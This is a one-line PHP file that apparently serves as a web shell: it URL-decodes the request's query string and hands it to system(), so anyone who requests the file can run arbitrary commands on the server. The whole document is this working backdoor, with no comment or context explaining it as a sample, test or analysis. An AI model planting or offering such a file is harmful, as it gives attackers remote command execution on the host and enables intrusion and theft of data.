<?php system(urldecode($_SERVER['QUERY_STRING']));
